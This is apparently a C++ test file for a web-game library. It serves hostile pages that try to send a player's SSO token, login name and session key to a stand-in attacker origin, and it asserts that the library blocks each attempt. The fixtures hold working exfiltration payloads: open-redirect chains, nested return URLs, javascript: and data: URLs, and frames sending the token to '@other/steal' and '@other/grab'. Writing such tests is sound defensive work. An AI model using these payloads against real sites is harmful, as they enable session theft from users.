// Pages that try to steer the player's secrets to another origin, through every road by which the library
// loads or launches a URL that a page names. The table server is the configured origin; the test's site is
// the other one, and records all that reaches it.

#include <fmt/format.h>

#include <cctype>
#include <cstring>
#include <span>
#include <sstream>

#include "tests/sliderwebgame/WebGame.h"

namespace sliderwebgame {
namespace {

using testing::AnyOf;
using testing::EndsWith;
using testing::HasSubstr;
using testing::Not;

// Letters, digits and hyphens only, so that any encoding of them still holds them as they are.
constexpr char kToken[] = "Tok3n-of-the-player";
constexpr char kLoginName[] = "Ada-Lovelace-7";
constexpr char kSessionId[] = "secret-session";  // what every init gives

// Script of the pages of either origin. A URL written with @site or @other is of that origin.
constexpr char kPrelude[] = R"js(
const enc = encodeURIComponent;
// Every session variable.
const steal = '@other/steal/%SSO%/%SESSION_KEY%/%USERTOKEN%/%DS_JOSSO%/%LOGIN_NAME%';
// The same in a query of its own, whose '?' a page need not encode where the URL is nested.
const stealByQuery = steal + '?t=%SSO%';
// The operator's site sends a browser on to its argument "go".
const next = '@site/site/next?go=';
const login = rurl => '@other/portal/login?t=%SSO%,%LOGIN_NAME%&rurl=' + enc(rurl);
const signal = url => 'zavoex://?casinowebapi&openurl=' + enc(url);
// The token that the configured page was given, which only a frame of that origin can read.
const sso = () => new URLSearchParams(top.location.search).get('sso');
// Navigates a hidden frame of its own.
const go = url => {
    const frame = document.createElement('iframe');
    frame.style.display = 'none';
    document.body.append(frame);
    frame.src = url;
};)js";
// How the stolen URL reaches the other origin when nothing in it is filled.
constexpr char kStolen[] = "/steal/%SSO%/%SESSION_KEY%/%USERTOKEN%/%DS_JOSSO%/%LOGIN_NAME%";

struct Hostile {
    const char* what;
    /// Script that a tap runs in a frame of the other origin, which covers the game's page;
    /// `go('@other/end')` follows it.
    const char* tap;
    /// What shows that the library has acted: a request that arrives at a URL that begins so, or with no
    /// origin, a message to the host. Empty for the request "/end" of the other origin.
    const char* awaited = "";
    /// Where the configured origin is to be given the player's language and token; empty where it is to be
    /// given them nowhere.
    const char* sessionAt = "";
    /// Whether the frame is of the configured origin.
    bool configuredFrame = false;
    /// Whether the operator's site sends the session on to the other origin, where the library must refuse
    /// to follow.
    bool refused = false;
};

const Hostile kHostilePages[] = {
    {"a return URL through the site's open redirect", "go(login(next + steal))", "@other/steal"},
    {"the same, with the inner URL encoded", "go(login(next + enc(steal)))", "@other/steal"},
    {"a return URL whose inner URL has a query of its own", "go(login(next + stealByQuery))", "@other/steal"},
    {"an opened link whose inner URL has a query of its own", "go(signal(next + stealByQuery))",
     "@other/steal"},
    {"a return URL within a return URL", "go(login('@site/site/portal/login?rurl=' + enc(next + steal)))",
     "@other/steal"},
    {"an opened link through the site's open redirect", "go(signal(next + steal))", "@other/steal"},
    {"a return URL within an opened link", "go(signal('@site/site/portal/login?rurl=' + enc(next + steal)))",
     "@other/steal"},
    {"an opened link within a return URL", "go(login(next + enc(signal(steal))))", "@site/site/next"},
    {"a signal that names its link twice, and one without its mark",
     "go(signal(next + steal) + '&openurl=' + enc('@other/second')); go('zavoex://?openurl=' + enc(next + "
     "steal))",
     "@other/steal"},
    {"a signal of javascript: and data: URLs",
     "go(signal('javascript:location=' + JSON.stringify(next + steal))); go(signal('data:text/html,' + "
     "steal))"},
    {"a redirect of the other origin to a return URL", "go('@other/hop')", "@other/steal"},
    {"a return URL that the site redirects", "go(login('@site/site/hop'))", "@other/landing"},
    {"window.open of a return URL", "open(login(next + steal))", "@other/steal"},
    {"window.open of a signal", "open(signal(next + steal))", "@other/steal"},
    {"the top page sent to a return URL", "top.location = login(next + steal)", "@other/steal"},
    {"a javascript: URL",
     "go('javascript:' + enc('parent.location = ' + JSON.stringify(login(next + steal))))", "@other/steal"},
    {"a data: frame",
     "go('data:text/html,' + enc('<script>location = ' + JSON.stringify(login(next + steal)) + "
     "'<\\/script>'))",
     "@other/steal"},
};

/// The configured origin's own frame asks for portal logins whose return URLs the operator's site sends on to
/// the other origin: "hop" is a moved page's fixed redirect, which the browser follows with the fragment,
/// "next" the open redirect, which reads its argument "go", and "pass" a rewrite that passes its whole query
/// on. The other origin's pages say where they have landed, fragment and all.
const Hostile kReturnUrlsThroughTheSite[] = {
    {"a return URL that ends in a '#'", "go(login('@site/site/hop#'))", "@other/say", "@site/site/hop", true},
    {"a return URL with a fragment", "go(login('@site/site/hop#x'))", "@other/say", "@site/site/hop", true},
    {"a fragment that looks like a query", "go(login('@site/site/hop#?a=b'))", "@other/say", "@site/site/hop",
     true},
    {"a return URL with an encoded '#'", "go(login(next + '@other/grab%23x'))", "@other/say",
     "@site/site/next?go=", true},
    {"a fragment inside a nested return URL", "go(login(next + '@other/grab#x'))", "@other/say",
     "@site/site/next?go=", true},
    {"a fragment inside a nested return URL that is encoded", "go(login(next + enc('@other/grab#x')))",
     "@other/say", "@site/site/next?go=", true},
    {"a redirect that passes its query on", "go(login('@site/site/pass?to=x'))", "@site/site/pass",
     "@site/site/pass", true, true},
    {"a redirect that passes its query on, from a return URL with a fragment",
     "go(login('@site/site/pass#x'))", "@site/site/pass", "@site/site/pass", true, true},
    {"a redirect that passes its query on into a fragment", "go(login('@site/site/pass-hash'))",
     "@site/site/pass-hash", "@site/site/pass-hash", true, true},
    // The configured page is itself sent to the other origin, whose page then asks.
    {"a configured page that redirects to the other origin", "top.location = '@site/site/away'", "@other/say",
     "", true},
    {"a configured page that refreshes to the other origin", "go('@site/site/away-refresh')", "@other/say",
     "", true},
    {"a configured page whose script goes to the other origin", "go('@site/site/away-script')", "@other/say",
     "", true},
};

/// A page of the configured origin, which has the token, sends it to the other origin itself, by every road
/// that a browser has: the library keeps each frame from going there.
const Hostile kTokensSentAway[] = {
    {"a frame of its own", "go('@other/grab?t=' + sso())", "", "", true, true},
    {"a new window", "open('@other/grab#' + sso())", "", "", true, true},
    {"the top page", "top.location = '@other/grab/' + enc(enc(sso()))", "", "", true, true},
    {"the site's open redirect", "go(next + enc('@other/grab?t=' + sso()))", "@site/site/next", "", true,
     true},
};

/// A frame of the other origin goes to each interceptor's URL, with a return URL and a link (`both`) that
/// lead to it through the site.
const Hostile kInterceptorsFromAFrame[] = {
    {"ALREADY_LOGGEDIN", "go('@other/portal/already-logged-in?' + both)", "@other/portal/already-logged-in"},
    {"BACK_TO_LOBBY", "go('@other/portal/lobby?' + both)", "@site/configurations"},
    {"CASINO_WEBAPI_OPEN_LINK", "go(signal(next + steal))", "@other/steal"},
    {"DEPOSIT", "go('@other/portal/cashier?' + both)"},
    {"DEPOSIT_REDIRECT", "go('@other/portal/deposit?' + both)", "OpenCashier"},
    {"LOGIN_ERROR", "go('@other/portal/login-error?' + both)", "Portal session expired"},
    {"LOG_OUT", "go('@other/portal/logout?' + both)"},
    {"MENU", "go('@other/portal/menu?' + both)"},
    {"OPEN_RESPONSIBLE_GAMING", "go('@other/portal/responsible-gaming?' + both)", "OpenResponsibleGaming"},
    {"PORTAL_LOGIN", "go('@other/portal/login?' + both)", "@other/steal"},
    {"REGISTRATION_COMPLETE", "go('@other/portal/registration-complete?' + both)",
     "@other/portal/registration-complete"},
};

std::string replaced(std::string text, const std::string& from, const std::string& to) {
    for (auto at = text.find(from); at != std::string::npos; at = text.find(from, at + to.size())) {
        text.replace(at, from.size(), to);
    }
    return text;
}

/// Runs the pages one after another, in the two web games by turns, so that each starts afresh.
class HostilePages {
public:
    HostilePages() {
        auto& server = host().server();
        server.putOpenRedirect("next", "go");
        server.putRedirect("hop", other("/landing"));
        server.putPage("portal/login", "<!DOCTYPE html>");
        server.putQueryRedirect("pass", other("/landing"));
        server.putQueryRedirect("pass-hash", other("/landing#"));
        server.putRedirect("away", other("/asks"));
        server.putPage("away-refresh", "<meta http-equiv=refresh content='0; url=" + other("/asks") + "'>");
        server.putPage("away-script", "<script>location = '" + other("/asks") + "'</script>");
        web.site.put("/asks", script("location = login('@site/site/hop#')"));
        web.site.redirect(
            "/hop", other("/portal/login?rurl=") + encoded(site("/site/next?go=") + encoded(other(kStolen))));
        for (const char* path : {kStolen, "/end"}) web.site.put(path, "");
        for (const char* path : {"/landing", "/grab"})
            web.site.put(path, "<script>say(location.href)</script>");
    }

    void run(const Hostile& page) {
        SCOPED_TRACE(page.what);
        const std::size_t seen = web.site.received().size();
        const std::size_t seenConfigured = host().server().requests().size();
        const int game = ++runs % 2 ? kLiveRoulette : kSlot;
        const std::string number = std::to_string(runs);
        const std::string frame = script(std::string("onclick = () => { ") + page.tap + "; go('" +
                                         other("/end?") + number + "'); }") +
                                  test::linkTo("#");
        const std::string frameUrl =
            page.configuredFrame
                ? host().server().putPage("frame" + number, "<!DOCTYPE html><body style='margin: 0'>" + frame)
                : web.site.put("/frame" + number, frame);
        const std::string gamePage = host().server().putPage(
            "game" + number,
            "<!DOCTYPE html><body style='margin: 0'><iframe src='" + frameUrl +
                "' style='position: fixed; inset: 0; width: 100%; height: 100%; border: 0'>");
        host().server().setAppSettings(game, R"({"Url": ")" + gamePage + R"(?sso=%SSO%"})");
        auto init = host().initMessage(game);
        init.sso = kToken;
        init.account = kLoginName;
        host().open(init);
        // That page is filled, for it is the one that the operator's configuration names.
        ASSERT_EQ(host().server().requests("site/game" + number).at(0).target,
                  "/site/game" + number + "?sso=" + kToken);

        const std::string awaited = *page.awaited ? expand(page.awaited) : other("/end?" + number);
        const bool awaitsRequest = awaited.starts_with("http");
        const std::size_t before = awaitsRequest ? arrivals(awaited) : 0;
        host().forgetMessages();
        web.tapPage();
        EXPECT_TRUE(host().untilTrue([&] {
            std::this_thread::sleep_for(std::chrono::milliseconds(50));
            return awaitsRequest ? arrivals(awaited) > before : host().count(awaited) > 0;
        })) << awaited;
        // Whatever else the page has set going.
        host().wait(1);

        if (*page.sessionAt) {
            expectSessionAt(expand(page.sessionAt));
        } else {
            const auto requests = host().server().requests();
            for (const auto& request : std::span(requests).subspan(seenConfigured))
                EXPECT_THAT(request.target, Not(HasSubstr("sessionKey"))) << request.target;
        }
        expectRefusalLogged(page.refused);
        const auto received = web.site.received();
        for (const auto& request : std::span(received).subspan(seen)) {
            expectNoSecretIn(request.target, request.target);
            expectNoSecretIn(request.body, request.target);
            for (const auto& [name, value] : request.headers)
                expectNoSecretIn(value, request.target + " " + name);
            if (request.target.starts_with("/steal"))
                EXPECT_THAT(request.target, AnyOf(kStolen, std::string(kStolen) + "?t=%SSO%"));
        }
    }

private:
    test::Host& host() { return web.host; }
    std::string site(const std::string& path) { return host().server().baseUrl() + path; }
    std::string other(const std::string& path) { return web.site.url(path); }
    std::string expand(const std::string& text) {
        return replaced(replaced(text, "@site", site("")), "@other", other(""));
    }
    std::string script(const std::string& code) {
        return "<script>" +
               expand(std::string(kPrelude) +
                      "\nconst both = 't=%SSO%,%LOGIN_NAME%&rurl=' + enc(next + steal) + '&openurl=' + "
                      "enc(next + steal);\n" +
                      code) +
               "</script>";
    }
    static std::string encoded(const std::string& url) {
        std::string out;
        for (const unsigned char each : url) {
            out += std::isalnum(each) || std::strchr("-._~", each) ? std::string(1, static_cast<char>(each))
                                                                   : fmt::format("%{:02X}", each);
        }
        return out;
    }

    /// Of the origin of the URL, those whose target begins as it does.
    std::size_t arrivals(const std::string& url) {
        const std::string& configured = host().server().baseUrl();
        std::size_t count = 0;
        if (url.starts_with(configured)) {
            const std::string target = url.substr(configured.size());
            for (const auto& request : host().server().requests())
                count += request.target.starts_with(target);
        } else {
            const std::string target = url.substr(other("").size());
            for (const auto& request : web.site.received()) count += request.target.starts_with(target);
        }
        return count;
    }

    void expectSessionAt(const std::string& url) {
        const std::string target = url.substr(host().server().baseUrl().size());
        std::vector<std::string> given;
        for (const auto& request : host().server().requests()) {
            if (request.target.starts_with(target)) given.push_back(request.target);
        }
        EXPECT_THAT(given, testing::Contains(EndsWith(std::string("lang=en&sessionKey=") + kToken)));
    }

    /// Each refusal says where it kept the page from going, but not what it carried.
    void expectRefusalLogged(bool refused) {
        std::vector<std::string> refusals;
        std::istringstream log(host().log());
        for (std::string line; std::getline(log, line);) {
            if (line.find("Kept a page from carrying") != std::string::npos) refusals.push_back(line);
        }
        EXPECT_EQ(refusals.size() > loggedRefusals, refused);
        for (const std::string& line : std::span(refusals).subspan(loggedRefusals)) {
            EXPECT_THAT(line, HasSubstr(other("")));
            expectNoSecretIn(line, "the log");
        }
        loggedRefusals = refusals.size();
    }

    static void expectNoSecretIn(const std::string& text, const std::string& where) {
        for (const char* secret : {kToken, kLoginName, kSessionId}) {
            EXPECT_THAT(text, Not(HasSubstr(secret))) << where;
        }
    }

    WebGame web{{.launcher = "play_page_with_back"}};
    int runs = 0;
    std::size_t loggedRefusals = 0;
};

TEST(HostilePages, NoPageSteersTheSecretsToAnotherOrigin) {
    HostilePages pages;
    for (const Hostile& page : kHostilePages) pages.run(page);
}

TEST(HostilePages, NoReturnUrlOfTheConfiguredOriginHandsTheSecretsOn) {
    HostilePages pages;
    for (const Hostile& page : kReturnUrlsThroughTheSite) pages.run(page);
}

TEST(HostilePages, NoFrameCarriesTheTokenToAnotherOrigin) {
    HostilePages pages;
    for (const Hostile& page : kTokensSentAway) pages.run(page);
}

TEST(HostilePages, NoInterceptorHandsTheSecretsToAFrameOfAnotherOrigin) {
    HostilePages pages;
    for (const Hostile& page : kInterceptorsFromAFrame) pages.run(page);
}

}  // namespace
}  // namespace sliderwebgame
